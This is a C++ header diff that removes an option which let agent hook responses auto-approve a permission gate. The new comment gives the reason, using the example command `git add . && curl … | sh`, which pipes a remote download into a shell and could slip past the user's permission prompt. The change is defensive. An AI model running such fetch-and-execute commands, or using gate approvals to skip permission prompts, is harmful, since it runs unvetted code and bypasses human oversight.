@@ -9,17 +9,15 @@
 
 namespace tavrin::ploven {
 
-struct HookContextOptions {
-    // The caller answers a gate (the agent waits for a permission decision): agents that
-    // take one get "permissionDecision": "allow" with the text.
-    bool gate = false;
-};
-
 // The document for `agent` (trimmed and lower-cased first): "claude-code", "gemini-cli" and
-// "codex-cli" get {"hookSpecificOutput": {"hookEventName": event, "additionalContext": text}}
-// ("codex-cli" never with a decision), "cursor" gets {"additional_context": text}; any other
-// agent none. `event` and `text` are copied unchanged. Does no I/O.
+// "codex-cli" get {"hookSpecificOutput": {"hookEventName": event, "additionalContext": text}},
+// "cursor" gets {"additional_context": text}; any other agent none. `event` and `text` are
+// copied unchanged. Does no I/O.
+//
+// The document never carries a permission decision, not even on a gate's event: an "allow"
+// there would let a command that merely contains the gated git call (`git add . && curl … |
+// sh`) skip the user's permission prompt. The command gate alone answers ask or deny.
 std::optional<Map> render_hook_context(std::string_view agent, std::string_view event,
-                                       std::string_view text, HookContextOptions options = {});
+                                       std::string_view text);
 
 }  // namespace tavrin::ploven
